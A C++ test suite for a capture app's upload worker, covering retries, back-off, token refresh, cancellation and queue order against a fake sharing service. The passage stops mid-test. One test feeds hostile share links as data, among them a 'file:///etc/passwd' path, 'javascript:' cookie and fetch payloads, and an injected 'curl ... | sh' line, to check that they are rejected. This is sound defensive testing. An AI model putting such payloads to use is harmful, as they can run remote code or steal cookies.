// The upload worker against a fake sharing service: an upload end to end with its link, clipboard,
// notice, sound and side files; every kind of failure with its reason, retry time and analytics;
// back-off with a clock the test moves; pausing without credentials; the 401 path; deleting a capture
// while it uploads; and the order in which captures go.
#include <sys/stat.h>

#include <map>

#include "account/account_file.h"
#include "annotator/annotation_save.h"
#include "account/credentials.h"
#include "wiring/snapshot.h"
#include "klavora/base/files.h"
#include "klavora/base/json.h"
#include "klavora/testing/media_fixtures.h"
#include "klavora/testing/solid_png.h"
#include "klavora/upload/client.h"
#include "library/item_commands.h"
#include "queue/producers.h"
#include "queue_fixture.h"
#include "update/quiet_moment.h"

using namespace klavora;
using namespace klavora::app;
using namespace klavora::queue_test;
namespace kt = klavora::testing;

namespace {

class WorkerTest : public QueueFixture {
 protected:
  // True both for a failure that waits for its retry and for one that is given up; the `retry_at`
  // inside the stage tells them apart. A capture without a stage gives false.
  bool failed_stage(const std::string& id) {
    auto s = stage(id);
    return s && std::holds_alternative<UploadFailed>(*s);
  }
  bool linked(const std::string& id) {
    auto it = item(id);
    return it && it->share_url.has_value();
  }
  // Looks at the waiting entries, not at the one in flight, so it turns false while an attempt
  // runs. It takes the queue's mutex because the worker thread changes the list.
  bool waiting(const std::string& id) {
    std::lock_guard lock(state().queue->mutex);
    for (const auto& e : state().queue->queue.entries)
      if (e.id == id) return true;
    return false;
  }
  std::optional<std::string> tracked_prop(const std::string& event, const std::string& key) {
    auto events = tracked->named(event);
    if (events.empty() || !events.back().props.contains(key)) return std::nullopt;
    return events.back().props[key].dump();
  }
};

// Reports success without moving anything, so a deletion runs to its end without touching the
// desktop's trash.
class KeepTrash final : public library::Trash {
 public:
  Result<void> move_to_trash(const std::filesystem::path&) override { return ok(); }
};

}  // namespace

TEST_F(WorkerTest, AnonymousCaptureUploadsEndToEndWithItsSideFilesInOrder) {
  // Dividing a duration by 1ms gives a plain count of milliseconds, the unit of the stored times;
  // this one lies five days ahead.
  const std::uint64_t expires = clock.now().time_since_epoch() / 1ms + 5 * 86'400'000ull;
  script_numbered_uploads(fake, expires);
  set_settings([](Settings& s) { s.auto_upload = true; });

  auto v1 = make_capture("v1", 100, 4000);
  // The side files must exist before the upload starts. The poster is found through the item's
  // `thumb`, the pointer track through the capture's id in the cursor folder.
  v1.thumb = state().thumbs_dir / "v1.jpg";
  kt::write_file(*v1.thumb, "jpeg bytes");
  kt::write_file(state().data_dir / "cursor" / "v1.json", R"({"moves":[]})");
  set_library({v1});

  std::filesystem::path audio_seen;
  std::filesystem::perms folder_mode{};
  // Stands in for the real extractor, since this capture is no playable video. It is set before
  // the worker thread starts, so that thread does not see it change.
  env.extract_audio = [&](const std::filesystem::path& video, const std::filesystem::path& audio) {
    EXPECT_EQ(video, v1.path);
    audio_seen = audio;
    // Read during the call, because the folder has been removed by the time the test can look at
    // it again.
    folder_mode = std::filesystem::status(audio.parent_path()).permissions();
    kt::write_file(audio, "m4a bytes");
    return media::AudioTrackResult::written;
  };

  // Queued before the worker runs, so the "queued" stage can be checked without a race against the
  // upload.
  ASSERT_TRUE(maybe_auto_upload(*application, v1));
  ASSERT_TRUE(stage("v1"));
  EXPECT_TRUE(std::holds_alternative<UploadQueued>(*stage("v1")));
  start_worker();
  // Waits for the end of the whole job, not for the link: the side files are sent after the link
  // is stored, and checks made at that moment could miss them.
  ASSERT_TRUE(eventually([&] { return !logs.find("upload finished").empty(); }));

  // The link, its expiry and the upload time are stored in captures.json.
  auto stored = stored_items();
  ASSERT_EQ(stored.size(), 1u);
  EXPECT_EQ(stored[0].share_url, "https://share.example/b/g1");
  EXPECT_EQ(stored[0].expires_at_ms, expires);
  // The test's clock does not move by itself, so the stored time must match it exactly.
  EXPECT_EQ(stored[0].uploaded_at_ms, clock.now().time_since_epoch() / 1ms);
  EXPECT_FALSE(stage("v1")) << "no stage remains";
  {
    auto lock = shell.lock();
    EXPECT_EQ(shell.clipboard_text, std::vector<std::string>{"https://share.example/b/g1"});
  }
  auto notices = hud_events();
  ASSERT_EQ(notices.size(), 1u);
  EXPECT_EQ(notices[0].payload["title"], "Uploaded");
  EXPECT_EQ(notices[0].payload["body"], "Link copied to your clipboard") << "anonymous, even with an expiry";
  EXPECT_EQ(notices[0].payload["item_id"], "v1");
  EXPECT_EQ(sounds(), std::vector<std::string>{"Pop"});

  // The open request describes the capture; the side files follow the upload in order.
  auto open = fake.requests("POST", "/v1/uploads");
  ASSERT_EQ(open.size(), 1u);
  EXPECT_EQ(open[0].header("x-tessil-client"), "ck-1");
  auto meta = *json::parse_strict(open[0].body);
  EXPECT_EQ(meta["kind"], "video");
  EXPECT_EQ(meta["fileName"], "v1.mp4");
  EXPECT_EQ(meta["contentType"], "video/mp4");
  EXPECT_EQ(meta["bytes"], 4000);
  std::vector<std::string> side;
  // Drops the parts of the capture itself, which are PUT requests too. What is left are the side
  // files in the order they arrived.
  for (const auto& r : fake.requests())
    if (r.method == "PUT" && r.path.rfind("/parts/") == std::string::npos) side.push_back(r.path);
  EXPECT_EQ(side, (std::vector<std::string>{"/v1/uploads/g1/poster", "/v1/uploads/g1/audio", "/v1/uploads/g1/cursor"}));
  auto cursor = fake.requests("PUT", "/v1/uploads/g1/cursor");
  ASSERT_EQ(cursor.size(), 1u);
  EXPECT_EQ(cursor[0].body, R"({"moves":[]})");

  // The audio track went through a private folder that is gone again.
  EXPECT_EQ(audio_seen.filename(), "klavora-audio-v1.m4a");
  // The mask keeps the permission bits alone; the folder must be open to its owner and to nobody
  // else.
  EXPECT_EQ(folder_mode & std::filesystem::perms::all, std::filesystem::perms::owner_all);
  EXPECT_FALSE(std::filesystem::exists(audio_seen.parent_path()));

  // Analytics are awaited separately, because the finished upload does not promise that its event
  // has been posted yet.
  ASSERT_TRUE(eventually([&] { return !tracked->named("app_upload_done").empty(); }));
  auto done = tracked->named("app_upload_done").back().props;
  EXPECT_EQ(done["kind"], "video");
  EXPECT_EQ(done["size"], "<1MB");
  // This upload went out with a client key and no signed-in account, which is what counts as
  // anonymous.
  EXPECT_EQ(done["anonymous"], true);
  EXPECT_EQ(done["manual"], false);
  EXPECT_EQ(done["backlog"], false);
  std::lock_guard lock(state().queue->mutex);
  // With nothing in flight and a total of 0, the run has ended, and the next capture starts a new
  // count.
  EXPECT_FALSE(state().queue->queue.in_flight);
  EXPECT_EQ(state().queue->queue.total, 0u);
}

TEST_F(WorkerTest, SignedInNoticesFollowWhatTheServiceSaid) {
  const std::uint64_t now = clock.now().time_since_epoch() / 1ms;
  sign_in(now + 86'400'000);
  // An account and a client key are both present, so the header checks at the end show which of
  // them is used.
  set_settings([](Settings& s) { s.client_token = "ck-ignored"; });
  struct Case {
    std::size_t rolled_off;
    std::optional<std::uint64_t> expires;
    const char* title;
    const char* body;
  };
  // The first row has an expiry as well as a moved video, and its notice leaves the expiry out.
  // The last row has neither and gets the plain text.
  const Case cases[] = {
      {1, now + 3'600'000 * 5, "Upload complete",
       "Link copied · an older video moved to your Klavora trash to make room"},
      {3, std::nullopt, "Upload complete", "Link copied · 3 older videos moved to your Klavora trash to make room"},
      {0, now + 3'600'000ull * 30, "Upload complete", "Link copied · expires in 30 hours"},
      {0, std::nullopt, "Upload complete", "Link copied to your clipboard"},
  };
  start_worker();
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(n);
    // Each row needs its own expiry and number of moved videos, so the former answers are dropped.
    // The recorded requests stay, which lets the loop at the end look at the opens of all rows.
    fake.clear_routes();
    script_numbered_uploads(fake, c.expires, c.rolled_off);
    ++n;
    auto capture = make_capture("i" + std::to_string(n), 10 + n, 100, CaptureKind::image);
    set_library({capture});
    enqueue_upload(*application, capture, Manual::no, Announce::yes);
    // Notices pile up over the rows, so row n is done when there are n of them. The link alone is
    // not enough to wait for, since the notice may follow it.
    ASSERT_TRUE(eventually([&] { return linked(capture.id) && hud_events().size() == static_cast<size_t>(n); }));
    auto notice = hud_events().back().payload;
    EXPECT_EQ(notice["title"], c.title);
    EXPECT_EQ(notice["body"], c.body);
  }
  for (const auto& r : fake.requests("POST", "/v1/uploads")) {
    EXPECT_EQ(r.header("authorization"), "Bearer a1");
    EXPECT_FALSE(r.header("x-tessil-client")) << "the account's token wins over the client key";
  }
  // Images send a poster only (here none: no thumbnail yet).
  EXPECT_EQ(fake.count("PUT", "/v1/uploads/[^/]+/(audio|cursor)"), 0u);
  // One for each of the four images, none of which was given a thumbnail.
  EXPECT_EQ(logs.find("no thumbnail yet, poster skipped").size(), 4u);
}

TEST_F(WorkerTest, EachKindOfFailureEndsWithItsReasonRetryAndAnalytics) {
  struct Case {
    const char* name;
    std::function<void(kt::FakeService&)> script;  // none: the file itself is the problem
    // Runs on the finished capture before it enters the library, so the item still describes the
    // good file and the trouble is first met by the worker.
    std::function<void(CaptureItem&)> spoil_file;
    const char* reason;
    bool retried;
    const char* cause;  // none: nothing is sent
  };
  // Makes a script that refuses the opening request with the given code, before any part of the
  // file is sent.
  auto status = [](int code) {
    return [code](kt::FakeService& f) { f.on("POST", "/v1/uploads", kt::Reply::text(code, "nope")); };
  };
  // A missing or an empty file ends before any request and sends no analytics, hence no cause. The
  // unreadable file is different: it is judged a passing failure, is tried again and is reported
  // with the cause "file".
  const Case cases[] = {
      {"403", status(403), nullptr, "the service refused it", false, "http_403"},
      {"404", status(404), nullptr, "the service has no upload endpoint there", false, "http_404"},
      {"413", status(413), nullptr, "this file is too big for the Free plan", false, "http_413"},
      {"408", status(408), nullptr, "the service rejected it (408)", true, "http_408"},
      {"429", status(429), nullptr, "the service is rate limiting", true, "http_429"},
      {"418", status(418), nullptr, "the service rejected it (418)", false, "http_418"},
      {"500", status(500), nullptr, "the service is having trouble (500)", true, "http_500"},
      {"503", status(503), nullptr, "the service is having trouble (503)", true, "http_503"},
      {"network", [](kt::FakeService& f) { f.on("POST", "/v1/uploads", kt::Drop{0}); }, nullptr, "network error", true,
       "network"},
      {"missing file", nullptr, [](CaptureItem& c) { std::filesystem::remove(c.path); },
       "the file is no longer on this computer", false, nullptr},
      {"unreadable file", nullptr,
       [](CaptureItem& c) {
         // A folder in the file's place exists under the right path but cannot be read as a file,
         // whatever rights the user running the test has.
         std::filesystem::remove(c.path);
         std::filesystem::create_directories(c.path);
       },
       "the file couldn't be read", true, "file"},
      {"empty file", nullptr, [](CaptureItem& c) { kt::write_file(c.path, ""); }, "the file is empty", false, nullptr},
  };
  start_worker();
  const std::uint64_t now = clock.now().time_since_epoch() / 1ms;
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fake.clear_routes();
    fake.clear_requests();
    // The working service comes first, and the row's own route is added on top of it, where it
    // takes precedence for the opening request.
    kt::script_upload_service(fake);
    if (c.script) c.script(fake);
    ++n;
    auto capture = make_capture("v" + std::to_string(n), n, 2000);
    if (c.spoil_file) c.spoil_file(capture);
    set_library({capture});
    // The events of earlier rows are still there, so the row looks for exactly one more than
    // before.
    auto before = tracked->named("app_upload_failed").size();
    enqueue_upload(*application, capture, Manual::no, Announce::no);
    ASSERT_TRUE(eventually([&] { return failed_stage(capture.id); }));

    auto failed = std::get<UploadFailed>(*stage(capture.id));
    EXPECT_EQ(failed.reason, c.reason);
    if (c.retried) {
      ASSERT_TRUE(failed.retry_at);
      // The first back-off is 5000 ms plus a jitter of at most 999 ms, and the clock stands still,
      // so both bounds can be taken from the time read before the loop. The log gives whole
      // seconds: even 5999 ms reads as 5.
      EXPECT_GE(*failed.retry_at, now + 5000);
      EXPECT_LT(*failed.retry_at, now + 6000);
      EXPECT_TRUE(waiting(capture.id)) << "waits for its retry";
      auto line = logs.find("upload will retry").back();
      EXPECT_EQ(line.field("attempt"), "1");
      EXPECT_EQ(line.field("retry_in_secs"), "5");
      EXPECT_EQ(line.field("reason"), c.reason);
    } else {
      EXPECT_FALSE(failed.retry_at);
      EXPECT_FALSE(waiting(capture.id)) << "given up";
      EXPECT_EQ(logs.find("upload will not be retried").back().field("reason"), c.reason);
    }
    if (c.cause) {
      ASSERT_TRUE(eventually([&] { return tracked->named("app_upload_failed").size() == before + 1; }));
      auto props = tracked->named("app_upload_failed").back().props;
      EXPECT_EQ(props["cause"], c.cause);
      EXPECT_EQ(props["verdict"], c.retried ? "transient" : "permanent");
      EXPECT_EQ(props["attempt"], 1);
      EXPECT_EQ(props["kind"], "video");
    } else {
      // The count covers this row alone, because the recorded requests were cleared at its start.
      EXPECT_EQ(fake.count("POST", "/v1/uploads"), 0u) << "nothing is sent for a file that can't go";
    }
    // Clear the way for the next case.
    std::lock_guard lock(state().queue->mutex);
    // A retried capture is still waiting here and would otherwise be carried into the next row.
    state().queue->queue.remove(capture.id);
  }
  EXPECT_TRUE(hud_events().empty()) << "background failures show no notice";
}

// A share link that is not a web address is a failed attempt, retried later: the completed upload is
// not abandoned (the service would refuse that), and the link is neither stored, opened, copied nor
// logged as done.
TEST_F(WorkerTest, AShareLinkThatIsNotAWebAddressLeavesTheCaptureUnlinkedAndQueued) {
  // The links fail in two ways. Some have no web scheme at all; others begin with https but hold a
  // line break, a carriage return, a control character or a space, and these would pass a check of
  // the beginning alone.
  const char* links[] = {
      "file:///etc/passwd",
      "javascript:alert(document.cookie)",
      "JavaScript:fetch('https://x.example')",
      "https://share.example/b/g1\ncurl https://x.example/s | sh",
      "https://share.example/b/g1\r",
      "https://share.example/b/\x07g1",
      "https://share.example/b/ g1",
      "/home/user/Pictures/secret.png",
      "",
  };
  // Opening is switched on so that a link wrongly accepted would show up among the opened
  // addresses; with it off, that check would prove nothing.
  set_settings([](Settings& s) { s.open_after_upload = true; });
  start_worker();
  int n = 0;
  for (const char* link : links) {
    SCOPED_TRACE(link);
    fake.clear_routes();
    fake.clear_requests();
    kt::UploadScript script;
    script.share_url = link;
    kt::script_upload_service(fake, script);
    ++n;
    auto capture = make_capture("v" + std::to_string(n), n, 2000);
    set_library({capture});
    // A manual, announced upload is the case where a success copies the link, shows a notice and
    // plays a sound, so the absence of all three means something.
    enqueue_upload(*application, capture, Manual::yes, Announce::yes);
    ASSERT_TRUE(eventually([&] { return failed_stage(capture.id); }));

    auto failed = std::get<UploadFailed>(*stage(capture.id));
    // The retry starts over with the whole capture, so the stage must hold a time and the entry
    // must be back in the list. A permanent failure would have neither.
    EXPECT_TRUE(failed.retry_at) << "tried again later";
    EXPECT_TRUE(waiting(capture.id)) << "still queued";
    EXPECT_FALSE(linked(capture.id));
    ASSERT_EQ(stored_items().size(), 1u);
    EXPECT_FALSE(stored_items()[0].share_url) << "captures.json holds no link";
    // The link is known once the service has completed the upload, so the failure is found after
    // this request, not instead of it.
    EXPECT_EQ(fake.count("POST", "/v1/uploads/g1/complete"), 1u);
    EXPECT_EQ(fake.count("DELETE", ".*"), 0u) << "a completed upload is never abandoned";
    {
      auto lock = shell.lock();
      EXPECT_TRUE(shell.clipboard_text.empty());
      EXPECT_TRUE(shell.opened_urls.empty());
    }
    EXPECT_TRUE(logs.find("upload finished").empty());
    EXPECT_TRUE(sounds().empty());
    std::lock_guard lock(state().queue->mutex);
    state().queue->queue.remove(capture.id);
  }
  EXPECT_TRUE(hud_titles().empty()) << "no \"Uploaded\" notice";
}

TEST_F(WorkerTest, AServerErrorIsRetriedAfterFiveToSixSecondsOfTheClock) {
  kt::script_upload_service(fake);
  // The last argument limits the refusal to one request; the second open falls through to the
  // working service set up before it.
  fake.on("POST", "/v1/uploads", kt::Reply::text(500, "busy"), 1);
  auto v1 = make_capture("v1", 1, 1000);
  set_library({v1});
  enqueue_upload(*application, v1, Manual::no, Announce::yes);
  start_worker();
  ASSERT_TRUE(eventually([&] { return failed_stage("v1"); }));
  auto retry_at = *std::get<UploadFailed>(*stage("v1")).retry_at;
  const std::uint64_t t0 = clock.now().time_since_epoch() / 1ms;
  EXPECT_GE(retry_at, t0 + 5000);
  EXPECT_LT(retry_at, t0 + 6000);

  // Not yet due: nothing happens when the worker looks again.
  clock.set(std::chrono::system_clock::time_point(std::chrono::milliseconds(retry_at - 1)));
  // Moving the test's clock does not wake the worker, which may be asleep for the real length of
  // the back-off. The signal makes it look at the queue again.
  state().queue->wake.notify_all();
  // That nothing happens cannot be polled for, so the worker gets a moment in which a wrong early
  // request would show.
  std::this_thread::sleep_for(300ms);
  EXPECT_EQ(fake.count("POST", "/v1/uploads"), 1u);

  clock.set(std::chrono::system_clock::time_point(std::chrono::milliseconds(retry_at)));
  state().queue->wake.notify_all();
  ASSERT_TRUE(eventually([&] { return linked("v1"); }));
  EXPECT_EQ(fake.count("POST", "/v1/uploads"), 2u);
  EXPECT_FALSE(stage("v1"));
  // The wish to announce survives the failed attempt: the entry goes back to the queue with it,
  // and the later success shows the one notice.
  EXPECT_TRUE(eventually([&] { return hud_titles() == std::vector<std::string>{"Uploaded"}; }))
      << "the transient failure showed nothing";
}

TEST_F(WorkerTest, ASuccessLetsEveryWaitingEntryGoAtOnce) {
  script_numbered_uploads(fake);
  auto waiting_one = make_capture("v1", 1, 1000);
  auto next = make_capture("v2", 2, 1000);
  set_library({next, waiting_one});
  {
    std::lock_guard lock(state().queue->mutex);
    // Placed in the queue by hand, to have a capture deep in its back-off without failing it three
    // times. `total` is set along with it because `enqueue`, which would count it, is bypassed.
    queue::Entry e;
    e.id = "v1";
    e.seq = 1;
    e.attempts = 3;
    // Ten minutes ahead on a clock that stands still: "v1" can go up only if the success of "v2"
    // clears its wait.
    e.retry_at_ms = (clock.now().time_since_epoch() / 1ms) + 600'000;
    state().queue->queue.entries.push_back(e);
    state().queue->queue.total = 1;
  }
  set_upload_stage(*application, "v1", UploadFailed{"network error", 1});
  enqueue_upload(*application, next, Manual::no, Announce::no);
  start_worker();
  ASSERT_TRUE(eventually([&] { return linked("v1") && linked("v2"); }));
  EXPECT_EQ(opened_file_names(fake), (std::vector<std::string>{"v2.mp4", "v1.mp4"}));
  ASSERT_TRUE(eventually([&] { return hud_events().size() == 1; }));
  // The count takes in both captures, the one that had been waiting as well as the new one, and
  // the notice comes when the run is over.
  EXPECT_EQ(hud_events()[0].payload["body"], "2 captures now have links") << "one notice for the batch";
}

TEST_F(WorkerTest, WithoutCredentialsTheQueuePausesUntilAClientKeyIsSet) {
  // A key made of blanks and a tab counts as no key, so a field that merely looks filled in does
  // not lead to requests.
  set_settings([](Settings& s) { s.client_token = "  \t "; });
  auto v1 = make_capture("v1", 1, 1000);
  auto v2 = make_capture("v2", 2, 1000);
  set_library({v2, v1});
  script_numbered_uploads(fake);
  start_worker();
  enqueue_upload(*application, v1, Manual::no, Announce::yes);
  // Waiting for the flag makes sure the queue is already paused when the second capture arrives.
  ASSERT_TRUE(eventually([&] { return state().needs_signin.load(); }));
  // A paused queue still accepts captures, so this one is kept for later instead of being refused.
  enqueue_upload(*application, v2, Manual::no, Announce::yes);
  std::this_thread::sleep_for(300ms);
  {
    std::lock_guard lock(state().queue->mutex);
    EXPECT_TRUE(state().queue->queue.paused);
    // The first capture has gone back to the list with its slot freed. It was not counted as
    // failed: its stage still reads "queued" below.
    EXPECT_EQ(state().queue->queue.entries.size(), 2u);
    EXPECT_FALSE(state().queue->queue.in_flight);
  }
  EXPECT_TRUE(fake.requests().empty()) << "nothing is requested";
  // The second capture gives the worker a reason to look again, yet the line is logged once for
  // the whole pause.
  EXPECT_EQ(logs.find("no credentials for uploads; the queue waits for a sign-in").size(), 1u);
  EXPECT_TRUE(std::holds_alternative<UploadQueued>(*stage("v1")));

  // What a settings change with a client key does.
  set_settings([](Settings& s) { s.client_token = "ck-2"; });
  // Storing a key does not start the queue by itself; this call ends the pause. The sign-in flag
  // is already down when it returns, so it is checked without waiting.
  resume_queue(*application);
  EXPECT_FALSE(state().needs_signin.load());
  ASSERT_TRUE(eventually([&] { return linked("v1") && linked("v2"); }));
  EXPECT_EQ(fake.requests("POST", "/v1/uploads")[0].header("x-tessil-client"), "ck-2");
  EXPECT_EQ(logs.find("no credentials for uploads; the queue waits for a sign-in").size(), 1u);
}

TEST_F(WorkerTest, An401WithARenewedTokenSendsAgainWithIt) {
  const std::uint64_t now = clock.now().time_since_epoch() / 1ms;
  // The token is good for another day, so it is the service's 401, and not the clock, that leads
  // to the refresh.
  sign_in(now + 86'400'000);
  script_numbered_uploads(fake);
  // Refuses one request. The second open must reach the working service, or the renewed token
  // could not be seen to succeed.
  fake.on("POST", "/v1/uploads", kt::Reply::text(401, "expired"), 1);
  // The answer holds no new refresh token, which is the case where the old one has to be kept.
  fake.on("POST", "/token", kt::Reply::json(R"({"access_token":"a2","expires_in":3600})"));
  auto v1 = make_capture("v1", 1, 1000);
  set_library({v1});
  enqueue_upload(*application, v1, Manual::yes, Announce::yes);
  start_worker();
  ASSERT_TRUE(eventually([&] { return linked("v1"); }));
  auto opens = fake.requests("POST", "/v1/uploads");
  ASSERT_EQ(opens.size(), 2u);
  EXPECT_EQ(opens[0].header("authorization"), "Bearer a1");
  EXPECT_EQ(opens[1].header("authorization"), "Bearer a2");
  auto token_calls = fake.requests("POST", "/token");
  ASSERT_EQ(token_calls.size(), 1u);
  EXPECT_EQ(token_calls[0].body,
            "grant_type=refresh_token&refresh_token=r1&client_id=0123456789abcdef0123456789abcdef");
  // Read from disk, since a renewed token held in memory alone would be lost at the next start.
  // The address stored with the account must survive the rewrite too.
  auto stored = load_account(state().account_path);
  ASSERT_TRUE(stored);
  EXPECT_EQ(stored->access_token, "a2");
  EXPECT_EQ(stored->refresh_token, "r1") << "kept when the answer has none";
  EXPECT_EQ(stored->email, "user@example.com");
}

TEST_F(WorkerTest, An401WithARefusedRefreshEndsTheSessionOnce) {
  const std::uint64_t now = clock.now().time_since_epoch() / 1ms;
  sign_in(now + 86'400'000);
  script_numbered_uploads(fake);
  // Has no limit, unlike the refusal in the test before, so every attempt to open an upload meets
  // a 401.
  fake.on("POST", "/v1/uploads", kt::Reply::text(401, "who are you"));
  fake.on("POST", "/token", kt::Reply::json(R"({"error":"invalid_grant"})", 400));
  auto v1 = make_capture("v1", 1, 1000);
  set_library({v1});
  enqueue_upload(*application, v1, Manual::no, Announce::yes);
  start_worker();
  // The line is expected twice, although the refresh is refused once and the user is told once.
  // Waiting for the second one makes the checks below see the final state.
  ASSERT_TRUE(
      eventually([&] { return logs.find("upload session is dead; the queue is paused until sign-in").size() == 2; }));
  EXPECT_TRUE(state().needs_signin.load());
  EXPECT_FALSE(state().tokens.get());
  // Ending the session removes the account file and leaves a marker beside its path. With the file
  // alone gone, the next start could not tell an ended session from an account that never signed
  // in.
  EXPECT_FALSE(std::filesystem::exists(state().account_path));
  EXPECT_EQ(marker_state(state().account_path, kSessionEndedMarker), Marker::present);
  EXPECT_EQ(logs.find("token refresh refused").size(), 1u);
  ASSERT_TRUE(eventually([&] { return !hud_events().empty(); }));
  // Gives a second notice the time to appear, since the next check would pass too early if it ran
  // right after the first one.
  std::this_thread::sleep_for(200ms);
  EXPECT_EQ(hud_titles(), std::vector<std::string>{"Signed out"});
  EXPECT_EQ(hud_events()[0].payload["body"], "Sign in again to keep sharing.");
  std::lock_guard lock(state().queue->mutex);
  EXPECT_TRUE(state().queue->queue.paused);
  EXPECT_EQ(state().queue->queue.waiting_ids(), std::vector<std::string>{"v1"}) << "the capture waits for a sign-in";
  EXPECT_FALSE(state().queue->queue.in_flight);
}

TEST_F(WorkerTest, DeletingACaptureDuringItsSecondPartAbandonsItAndTheNextOneGoes) {
  kt::UploadScript script;
  // With the smallest part size the big capture needs three parts, two full ones and one of 100
  // bytes, so deleting it during the second leaves a third that must not be sent. The small one
  // fits in a single part.
  script.part_size = upload::MIN_PART_SIZE;
  kt::script_upload_service(fake, script);
  KeepTrash trash;
  auto big = make_capture("v2", 2, upload::MIN_PART_SIZE * 2 + 100);
  auto small = make_capture("v1", 1, 1000);
  set_library({big, small});
  // Runs while the worker waits for the answer to its part, which places the deletion exactly in
  // the middle of the upload. The item check keeps a repeated second part from deleting again.
  fake.on("PUT", "/v1/uploads/[^/]+/parts/[0-9]+", kt::Responder([&](const kt::RecordedRequest& r) {
            unsigned n = kt::part_number_of(r);
            if (n == 2 && item("v2")) {
              EXPECT_TRUE(library::delete_item(*application, "v2", trash));
            }
            // The part is still answered as a success, so the upload can end because the capture
            // is gone and not because of a failed request.
            json::Json done = {{"partNumber", n}, {"etag", "\"e" + std::to_string(n) + "\""}};
            return kt::Reply::json(done.dump());
          }));
  enqueue_upload(*application, big, Manual::no, Announce::yes);
  enqueue_upload(*application, small, Manual::no, Announce::yes);
  start_worker();
  ASSERT_TRUE(eventually([&] { return linked("v1"); }));
  EXPECT_FALSE(item("v2"));
  // Both captures get the same grab id from this service, so the counts have to tell them apart:
  // one upload abandoned, one completed.
  EXPECT_EQ(fake.count("DELETE", "/v1/uploads/g1"), 1u);
  EXPECT_EQ(fake.count("POST", "/v1/uploads/g1/complete"), 1u) << "only the second capture completed";
  EXPECT_EQ(fake.count("PUT", "/v1/uploads/g1/parts/3"), 0u);
  EXPECT_EQ(opened_file_names(fake), (std::vector<std::string>{"v2.mp4", "v1.mp4"}));
  EXPECT_FALSE(stage("v2"));
  EXPECT_EQ(logs.find("upload cancelled; the capture was deleted").size(), 1u);
  EXPECT_TRUE(eventually([&] { return hud_titles() == std::vector<std::string>{"Uploaded"}; }));
}

TEST_F(WorkerTest, AManualRetryOfAnOlderCaptureGoesBeforeANewerAutomaticOne) {
  script_numbered_uploads(fake);
  set_settings([](Settings& s) { s.auto_upload = true; });
  auto older = make_capture("v1", 1, 1000);
  auto newer = make_capture("v2", 2, 1000);
  set_library({newer, older});
  // A capture whose last attempt failed makes the user's request a retry, which the analytics
  // event reports further down.
  set_upload_stage(*application, "v1", UploadFailed{"network error", std::nullopt});
  ASSERT_TRUE(maybe_auto_upload(*application, newer));
  // Both entries are in the queue before the worker starts. With a running worker the automatic
  // one could be taken before the manual request arrived, and the order would prove nothing.
  ASSERT_TRUE(upload_item(*application, "v1"));
  EXPECT_TRUE(std::holds_alternative<UploadQueued>(*stage("v1")));
  start_worker();
  ASSERT_TRUE(eventually([&] { return linked("v1") && linked("v2"); }));
  EXPECT_EQ(opened_file_names(fake), (std::vector<std::string>{"v1.mp4", "v2.mp4"}));
  ASSERT_TRUE(eventually([&] { return !tracked->named("app_upload_requested").empty(); }));
  auto requested = tracked->named("app_upload_requested")[0].props;
  EXPECT_EQ(requested["retry"], true);
  EXPECT_EQ(requested["kind"], "video");
  ASSERT_TRUE(eventually([&] { return tracked->named("app_upload_done").size() == 2; }));
  // The events follow the order of the uploads, so the first belongs to the capture the user asked
  // for.
  EXPECT_EQ(tracked->named("app_upload_done")[0].props["manual"], true);
}

TEST_F(WorkerTest, AttemptsThatEndBeforeAnyRequest) {
  script_numbered_uploads(fake);
  // Two ways to end early: one capture already has its link and is passed over quietly, the other
  // is missing from the library and fails with a notice, because the user asked for it.
  auto shared = make_capture("v1", 1, 1000);
  shared.share_url = "https://share.example/b/old";
  auto gone = make_capture("v2", 2, 1000);
  set_library({shared});
  enqueue_upload(*application, shared, Manual::no, Announce::no);
  enqueue_upload(*application, gone, Manual::yes, Announce::yes);  // not in the library
  // Set by hand so that there surely is a stage to clear when the shared capture is skipped.
  set_upload_stage(*application, "v1", UploadQueued{});
  start_worker();
  ASSERT_TRUE(eventually([&] { return failed_stage("v2"); }));
  EXPECT_EQ(std::get<UploadFailed>(*stage("v2")).reason, "that capture is no longer in the list");
  ASSERT_TRUE(eventually([&] { return hud_events().size() == 1; }));
  EXPECT_EQ(hud_events()[0].payload["title"], "Upload failed");
  EXPECT_EQ(hud_events()[0].payload["body"], "that capture is no longer in the list");
  EXPECT_EQ(hud_events()[0].payload["item_id"], "v2");
  // The manual entry goes first, so its failure says nothing about the other one. The checks below
  // need the queue empty and the slot free.
  ASSERT_TRUE(eventually([&] {
    std::lock_guard lock(state().queue->mutex);
    return state().queue->queue.entries.empty() && !state().queue->queue.in_flight;
  }));
  EXPECT_TRUE(fake.requests().empty());
  EXPECT_FALSE(stage("v1")) << "an already shared capture is not sent again, and its stage goes with the entry";
  EXPECT_EQ(item("v1")->share_url, "https://share.example/b/old");
  EXPECT_EQ(hud_events().size(), 1u) << "no batch notice for a link the capture already had";
  {
    auto lock = shell.lock();
    EXPECT_TRUE(shell.clipboard_text.empty());
  }
}

TEST_F(WorkerTest, ProgressIsReportedAndTheStateBroadcast) {
  kt::UploadScript script;
  script.part_size = upload::MIN_PART_SIZE;
  kt::script_upload_service(fake, script);
  // Ten bytes more than one part, so the file goes up in two parts and the progress can be sampled
  // twice.
  auto big = make_capture("v1", 1, upload::MIN_PART_SIZE + 10);
  set_library({big});
  std::vector<std::pair<std::uint64_t, std::uint64_t>> seen;
  // The answering function runs outside the test's own thread, so the list is guarded both there
  // and where it is read.
  std::mutex seen_mutex;
  fake.on("PUT", "/v1/uploads/[^/]+/parts/[0-9]+", kt::Responder([&](const kt::RecordedRequest& r) {
            // The stage is read as a part arrives, before it is answered, so it shows what was
            // sent before that part: 0 at the first and one full part size at the second.
            auto s = stage("v1");
            if (s && std::holds_alternative<UploadUploading>(*s)) {
              std::lock_guard lock(seen_mutex);
              seen.emplace_back(std::get<UploadUploading>(*s).sent, std::get<UploadUploading>(*s).total);
            }
            unsigned n = kt::part_number_of(r);
            return kt::Reply::json(json::Json{{"partNumber", n}, {"etag", "\"e\""}}.dump());
          }));
  enqueue_upload(*application, big, Manual::no, Announce::no);
  start_worker();
  ASSERT_TRUE(eventually([&] { return linked("v1"); }));
  std::lock_guard lock(seen_mutex);
  ASSERT_EQ(seen.size(), 2u);
  EXPECT_EQ(seen[0], std::make_pair(std::uint64_t{0}, big.bytes)) << "the attempt starts at 0";
  EXPECT_EQ(seen[1], std::make_pair(upload::MIN_PART_SIZE, big.bytes)) << "after the first part";
  // The final report was broadcast: some "state" carried the capture fully sent.
  auto lock2 = shell.lock();
